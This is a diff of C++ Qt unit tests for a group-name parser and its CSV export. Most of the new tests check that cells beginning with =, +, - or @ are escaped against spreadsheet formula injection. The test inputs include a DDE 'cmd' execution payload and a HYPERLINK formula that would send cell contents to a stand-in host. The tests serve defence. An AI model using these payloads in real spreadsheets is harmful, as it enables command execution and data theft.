@@ -142,6 +142,10 @@ private slots:
                                                      << 40 << "1班" << 16 << 7 << 7 << none << "";
         QTest::newRow("a name in brackets") << "\uFF3B3班\uFF3D\u3000\uFF11\uFF16\uFF0C\uFF17" << 40
                                             << "3班" << 16 << 7 << 7 << none << "";
+        QTest::newRow("a name with brackets of its own")
+            << "1班（佐藤）\t16\t7" << 40 << "1班（佐藤）" << 16 << 7 << 7 << none << "";
+        QTest::newRow("a name that opens with a bracket")
+            << "（A）組 3 2" << 40 << "（A）組" << 3 << 2 << 2 << none << "";
         QTest::newRow("a name of two words")
             << "Team A\t9\t4" << 40 << "Team A" << 9 << 4 << 4 << none << "";
         QTest::newRow("counts alone with 回")
@@ -278,6 +282,67 @@ private slots:
         QCOMPARE(summary.equal, 2);
         QCOMPARE(summary.freeMore, 0);
         QCOMPARE(summary.undecided, 0);
+    }
+
+    // A cell a spreadsheet would run as a formula is written as text, with a leading
+    // apostrophe; numbers, negative ones too, stay numbers.
+    void csvCells_data() {
+        QTest::addColumn<QString>("cell");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("=") << "=1+1"
+                           << "'=1+1";
+        QTest::newRow("+") << "+SUM(1+1)*cmd|'/Ccalc'!A0"
+                           << "'+SUM(1+1)*cmd|'/Ccalc'!A0";
+        QTest::newRow("-") << "-2+3"
+                           << "'-2+3";
+        QTest::newRow("@") << "@SUM(A1)"
+                           << "'@SUM(A1)";
+        QTest::newRow("a tab") << "\t=1"
+                               << "'\t=1";
+        QTest::newRow("a carriage return, quoted as well") << "\r=1"
+                                                           << "\"'\r=1\"";
+        QTest::newRow("a formula with a comma and quotes") << "=HYPERLINK(\"http\",A1)"
+                                                           << "\"'=HYPERLINK(\"\"http\"\",A1)\"";
+        QTest::newRow("a lone minus") << "-"
+                                      << "'-";
+        QTest::newRow("a difference is no number") << "-1-1"
+                                                   << "'-1-1";
+        QTest::newRow("a negative number") << "-3"
+                                           << "-3";
+        QTest::newRow("a negative fraction") << "-0.25"
+                                             << "-0.25";
+        QTest::newRow("a negative exponent") << "-1.5e-07"
+                                             << "-1.5e-07";
+        QTest::newRow("a number") << "16"
+                                  << "16";
+        QTest::newRow("an equals sign inside") << "1班=A"
+                                               << "1班=A";
+        QTest::newRow("empty") << ""
+                               << "";
+    }
+    void csvCells() {
+        QFETCH(QString, cell);
+        QFETCH(QString, written);
+        const Table table{{}, {"name"}, {{cell.toStdString()}}};
+        QCOMPARE(QString::fromStdString(csvText(table)), "name\n" + written + "\n");
+    }
+
+    // Names pasted from a chat reach the groups' CSV as text.
+    void formulaNamesInTheGroupsCsv() {
+        const PastedGroups pasted =
+            parseGroups("=HYPERLINK(\"http\"&CHAR(58)&\"//x.example/?\"&A1)\t16\t7\n"
+                        "+SUM(1+1)*cmd|'/Ccalc'!A0 16 7\n"
+                        "@A1: 3 2\n"
+                        "-1班 0 0\n",
+                        40);
+        QCOMPARE(
+            csvText(groupsCsv(pasted.groups, 40)),
+            std::string("group,name,rolls,fixed,free_least,free_most,faces\n"
+                        "1,\"'=HYPERLINK(\"\"http\"\"&CHAR(58)&\"\"//x.example/?\"\"&A1)\",40,16,"
+                        "7,7,\n"
+                        "2,'+SUM(1+1)*cmd|'/Ccalc'!A0,40,16,7,7,\n"
+                        "3,'@A1,40,3,2,2,\n"
+                        "4,'-1班,40,0,0,0,\n"));
     }
 
     void pastedFaces_data() {
